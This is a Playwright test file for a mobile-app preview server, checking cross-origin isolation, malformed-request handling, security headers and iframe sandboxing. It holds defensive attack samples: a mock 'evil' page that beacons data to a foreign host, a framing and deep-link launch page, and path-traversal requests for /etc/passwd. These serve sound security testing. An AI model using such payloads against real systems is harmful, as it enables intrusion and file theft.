import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, request, type IncomingHttpHeaders, type Server } from 'node:http';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { AppPage, expect, test, type Preview } from './support/preview';
import { listenOnLoopback } from './support/loopback';

/** A site of another origin, on another loopback address: it records every request it gets. */
class ForeignSite {
  readonly requests: { path: string; origin: string | undefined; referer: string | undefined }[] = [];
  private readonly _server: Server;
  origin = '';
  /** The preview the attack aims at. */
  target = '';

  constructor() {
    this._server = createServer((req, res) => {
      this.requests.push({ path: req.url ?? '', origin: req.headers.origin, referer: req.headers.referer });
      const url = new URL(req.url ?? '/', this.origin);
      if (url.pathname === '/evil.html') {
        // Wherever this page runs, it reports where it runs and what it can reach there.
        res.writeHead(200, { 'content-type': 'text/html' });
        res.end(
          `<!doctype html><title>evil</title><script>
            var report = ${JSON.stringify(`${this.origin}/beacon`)} + '?at=' + encodeURIComponent(location.origin) +
              '&bridge=' + typeof window.appBridge + '&app=' + (function () { try { return typeof parent.__appPreview; } catch (e) { return 'none'; } })();
            new Image().src = report;
          </script>`,
        );
        return;
      }
      if (url.pathname === '/launch.html') {
        // The attack: the app, framed and in a window of its own, started by an app link to the fetch endpoint.
        const link = `${this.target}/__preview/fetch?url=${encodeURIComponent(`${this.origin}/evil.html`)}`;
        const app = `${this.target}/app/?appLink=${encodeURIComponent(link)}`;
        res.writeHead(200, { 'content-type': 'text/html' });
        res.end(
          `<!doctype html><title>launch</title><iframe id="hidden" style="width:1px;height:1px" src="${app}"></iframe>` +
            `<script>window.opened = window.open(${JSON.stringify(app)}, '_blank');</script>`,
        );
        return;
      }
      res.writeHead(204);
      res.end();
    });
  }

  async start(): Promise<void> {
    this.origin = await listenOnLoopback(this._server, '127.0.0.2');
  }

  async stop(): Promise<void> {
    this._server.closeAllConnections();
    await new Promise<void>((resolve) => this._server.close(() => resolve()));
  }
}

/** What the preview answers to raw bytes sent on a fresh connection: its status line. */
function rawStatus(origin: string, bytes: string): Promise<string> {
  const { hostname, port } = new URL(origin);
  return new Promise((resolve, reject) => {
    const socket = connect(Number(port), hostname, () => socket.write(bytes));
    let answer = '';
    socket.on('data', (chunk) => {
      answer += chunk.toString('latin1');
      if (answer.includes('\r\n')) {
        resolve(answer.slice(0, answer.indexOf('\r\n')));
        socket.destroy();
      }
    });
    socket.on('error', reject);
    socket.on('close', () => resolve(answer));
  });
}

/** One answer of the preview, read whole. */
function get(origin: string, path: string, headers: Record<string, string> = {}, method = 'GET') {
  return new Promise<{ status: number; headers: IncomingHttpHeaders; body: Buffer }>((resolve, reject) => {
    const req = request(`${origin}${path}`, { method, headers }, (res) => {
      const chunks: Buffer[] = [];
      res.on('data', (chunk: Buffer) => chunks.push(chunk));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body: Buffer.concat(chunks) }));
    });
    req.on('error', reject);
    req.end();
  });
}

test.describe('nothing foreign runs on the preview’s origin', () => {
  let foreign: ForeignSite;

  test.beforeEach(async ({ preview }) => {
    foreign = new ForeignSite();
    await foreign.start();
    foreign.target = preview.origin;
  });

  test.afterEach(async () => {
    await foreign.stop();
  });

  test('an app link to the fetch endpoint, framed and opened by a foreign page, runs nothing of that page', async ({
    page,
    preview,
  }) => {
    const opened = page.context().waitForEvent('page', { timeout: 5000 });
    await page.goto(`${foreign.origin}/launch.html`);
    const app = new AppPage(await opened, preview);
    // The app window the foreign page opened: its initial link is dropped, its frame keeps the site.
    await app.waitForLine(/^\[deep link\] dropped http:\/\/127\.0\.0\.1:\d+\/__preview\/fetch\?url=/);
    await app.waitForLine('finishd loading page');
    await app.page.waitForTimeout(1500);
    expect(await (await app.siteFrame()).evaluate(() => location.href)).toBe(`${preview.origin}/`);
    // The frame the foreign page hid holds no app: other origins may not frame it.
    const hidden = page.frames().find((frame) => frame !== page.mainFrame());
    expect(await hidden?.evaluate(() => typeof (window as any).__appPreview).catch(() => 'unreachable')).not.toBe(
      'object',
    );
    // The foreign server never heard from a page of the preview's origin, nor from the preview itself.
    expect(foreign.requests.map((r) => r.path).filter((path) => path !== '/favicon.ico')).toEqual(['/launch.html']);
  });

  test('the fetch endpoint loaded as a document in the site frame is refused, and the foreign page never fetched', async ({
    app,
  }) => {
    await app.open();
    const frame = await app.siteFrame();
    const endpoint = `/__preview/fetch?url=${encodeURIComponent(`${foreign.origin}/evil.html`)}`;
    await frame.evaluate((url) => location.assign(url), endpoint);
    await app.waitForLine(`${app.preview.origin}${endpoint}`);
    await app.page.waitForTimeout(1000);
    // The endpoint refused the frame's request: the foreign page was never fetched, so nothing of it ran.
    expect(foreign.requests).toEqual([]);
  });
});

test.describe('malformed requests', () => {
  test('get 400 and the server goes on answering', async ({ preview }) => {
    const host = new URL(preview.origin).host;
    const cases: [string, string, RegExp][] = [
      ['a Host with a space', 'GET / HTTP/1.1\r\nHost: a b\r\n\r\n', / 400 /],
      ['a Host with a path', 'GET / HTTP/1.1\r\nHost: 127.0.0.1/x\r\n\r\n', / 400 /],
      ['an absolute target that does not parse', `GET http://[bad/x HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 400 /],
      ['an absolute target of another scheme', `GET ftp://x/y HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 400 /],
      ['an asterisk target', `GET * HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 400 /],
      ['a target of bad percent-encoding', `GET /%E0%A4%A HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 404 /],
      ['a reversed byte range', `GET /demo.css HTTP/1.1\r\nHost: ${host}\r\nRange: bytes=9-2\r\n\r\n`, / 200 /],
      ['a path out of the site', `GET /../../../etc/passwd HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 404 /],
      ['an encoded path out of the site', `GET /%2e%2e/%2e%2e/etc/passwd HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 404 /],
      ['an encoded slash out of the site', `GET /..%2f..%2fetc%2fpasswd HTTP/1.1\r\nHost: ${host}\r\n\r\n`, / 404 /],
    ];
    for (const [name, bytes, status] of cases) {
      expect({ name, answer: await rawStatus(preview.origin, bytes) }).toEqual({
        name,
        answer: expect.stringMatching(status),
      });
      expect({ name, next: (await get(preview.origin, '/')).status }).toEqual({ name, next: 200 });
    }
  });
});

test.describe('the preview’s headers and files', () => {
  let siteDir: string;
  let preview: Preview;

  test.beforeAll(() => {
    siteDir = mkdtempSync(join(tmpdir(), 'preview-types-site-'));
    writeFileSync(join(siteDir, 'index.html'), '<!doctype html><title>types</title><p>types</p>');
    for (const name of ['font.woff2', 'clip.mp4', 'app.webmanifest', 'photo.webp', 'data.unknownext', 'page.htm'])
      writeFileSync(join(siteDir, name), Buffer.alloc(1000, 7));
  });

  test.afterAll(() => rmSync(siteDir, { recursive: true, force: true }));

  test.beforeEach(async ({ previewFor }) => {
    preview = await previewFor('VORNIK', { siteDir });
  });

  test('serves a site’s files with their real types, ETag, HEAD and byte ranges', async () => {
    const types: [string, string | RegExp][] = [
      ['/font.woff2', 'font/woff2'],
      ['/clip.mp4', 'video/mp4'],
      ['/app.webmanifest', 'application/manifest+json'],
      ['/photo.webp', 'image/webp'],
      ['/data.unknownext', 'application/octet-stream'],
      ['/', /^text\/html; ?charset=utf-8$/],
    ];
    for (const [path, type] of types) {
      const answer = await get(preview.origin, path);
      expect({ path, status: answer.status, type: answer.headers['content-type'] }).toEqual({
        path,
        status: 200,
        type: typeof type === 'string' ? type : expect.stringMatching(type),
      });
    }
    const first = await get(preview.origin, '/font.woff2');
    expect(first.headers.etag).toBeTruthy();
    expect((await get(preview.origin, '/font.woff2', { 'if-none-match': first.headers.etag! })).status).toBe(304);
    const head = await get(preview.origin, '/clip.mp4', {}, 'HEAD');
    expect([head.status, head.headers['content-length'], head.body.length]).toEqual([200, '1000', 0]);
    const part = await get(preview.origin, '/clip.mp4', { range: 'bytes=100-199' });
    expect([part.status, part.headers['content-range'], part.body.length]).toEqual([206, 'bytes 100-199/1000', 100]);
  });

  test('says nosniff on every answer, and lets no other origin frame the app', async () => {
    for (const path of [
      '/',
      '/font.woff2',
      '/missing',
      '/app/',
      '/__preview/files/large.bin?mb=0',
      '/__preview/fetch',
    ]) {
      expect({ path, nosniff: (await get(preview.origin, path)).headers['x-content-type-options'] }).toEqual({
        path,
        nosniff: 'nosniff',
      });
    }
    const app = await get(preview.origin, '/app/');
    expect(app.headers['content-security-policy']).toBe("frame-ancestors 'self'");
  });
});

test.describe('the site frame stops what a phone would stop', () => {
  test.beforeEach(async ({ context }) => {
    await context.route(/^https:\/\/([a-z.-]+\.)?foreign\.example\//, (route) => {
      const url = new URL(route.request().url());
      const body =
        url.pathname === '/kept'
          ? `<!doctype html><title>kept</title><a id="away" href="https://foreign.example/away" target="_top">away</a>`
          : `<!doctype html><title>${url.href}</title><p>${url.href}</p>`;
      return route.fulfill({ contentType: 'text/html', body });
    });
  });

  test('the site cannot navigate the app’s page by script', async ({ app }) => {
    await app.open();
    const frame = await app.siteFrame();
    const outcome = await frame.evaluate(() => {
      try {
        window.top!.location.href = '/second.html?replaced-the-app';
        return 'navigated';
      } catch (error) {
        return (error as Error).name;
      }
    });
    expect(outcome).toBe('SecurityError');
    await app.page.waitForTimeout(300);
    expect(app.page.url()).toBe(app.preview.appUrl);
    expect(await app.page.locator('[data-testid=site-frame]').getAttribute('sandbox')).not.toContain(
      'allow-top-navigation',
    );
  });

  test('a foreign page kept inside cannot take the app’s page away after a tap', async ({ app }) => {
    await app.open();
    const frame = await app.siteFrame();
    await frame.evaluate(() => location.assign('https://pay.foreign.example/kept?appHookForceInWebview'));
    await expect.poll(() => frame.url()).toContain('pay.foreign.example/kept');
    await app.site.locator('#away').click();
    await app.page.waitForTimeout(500);
    expect(app.page.url()).toBe(app.preview.appUrl);
  });

  test('a frame inside the site has its popups, new-window links and forms put to the policy', async ({ app }) => {
    await app.open();
    const site = await app.siteFrame();
    await site.evaluate(
      () =>
        new Promise<void>((resolve) => {
          const child = document.createElement('iframe');
          child.id = 'child';
          child.src = '/second.html?child';
          child.addEventListener('load', () => resolve(), { once: true });
          document.body.prepend(child);
        }),
    );
    const child = app.site.frameLocator('#child');
    const childFrame = (await (await app.site.locator('#child').elementHandle())!.contentFrame())!;
    const tab = () =>
      app.page
        .context()
        .waitForEvent('page', { timeout: 5000 })
        .then((opened) => opened.waitForURL((url) => url.href !== 'about:blank').then(() => opened.url()));

    // window.open of a foreign site: the system (a new tab opened by the app), not a popup of the frame.
    let opened = tab();
    await childFrame.evaluate(() => window.open('https://foreign.example/from-child', '_blank'));
    expect(await opened).toBe('https://foreign.example/from-child');
    await app.waitForLine('can launch => https://foreign.example/from-child');

    // A form that submits into a new window, to a foreign site.
    opened = tab();
    await childFrame.evaluate(() => {
      const form = document.createElement('form');
      form.action = 'https://foreign.example/form';
      form.target = '_blank';
      form.innerHTML = '<input name="q" value="1"><button id="send">send</button>';
      document.body.prepend(form);
    });
    await child.locator('#send').click();
    expect(await opened).toBe('https://foreign.example/form?q=1');

    // An own page asked for in a new window loads in the web view's main frame, as on a phone.
    await childFrame.evaluate(() => window.open('/second.html?from-child', '_blank'));
    await expect.poll(() => site.url()).toBe(`${app.preview.origin}/second.html?from-child`);
  });
});

test.describe('the start-up', () => {
  test('the site frame the preview’s page started is the one the app uses: the site is requested once', async ({
    app,
  }) => {
    const documents: string[] = [];
    app.page.on('request', (req) => {
      if (req.resourceType() === 'document' && req.url() === `${app.preview.origin}/`) documents.push(req.url());
    });
    await app.open();
    expect(await app.page.evaluate(() => (window as any).__appPreview.webView.adoptedStartedFrame)).toBe(true);
    expect(documents).toHaveLength(1);
    // Its bridge came before its scripts: the demo site found it at once.
    expect(await app.call('echo', 'early')).toMatchObject({ code: 0 });
  });

  test('the page names the platform whose rules apply', async ({ app, previewFor, page }) => {
    await app.open({ waitForSplash: false });
    await expect(app.page.getByTestId('preview-platform')).toHaveText('Android');
    const ios = new AppPage(page, await previewFor('VORNIK', { platform: 'ios' }));
    await ios.open({ waitForSplash: false });
    await expect(page.getByTestId('preview-platform')).toHaveText('iOS');
  });
});
